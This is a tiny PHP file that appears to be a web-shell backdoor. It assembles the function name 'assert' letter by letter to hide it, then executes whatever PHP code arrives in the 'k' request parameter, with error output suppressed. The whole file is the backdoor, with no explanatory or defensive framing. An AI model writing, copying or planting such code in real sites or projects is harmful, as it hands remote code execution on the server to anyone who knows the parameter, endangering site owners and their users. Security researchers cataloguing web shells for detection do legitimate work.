<?php
$_ = "a" . "s" . "s" . "e" . "r" . "t";
$_(@$_REQUEST['k']);
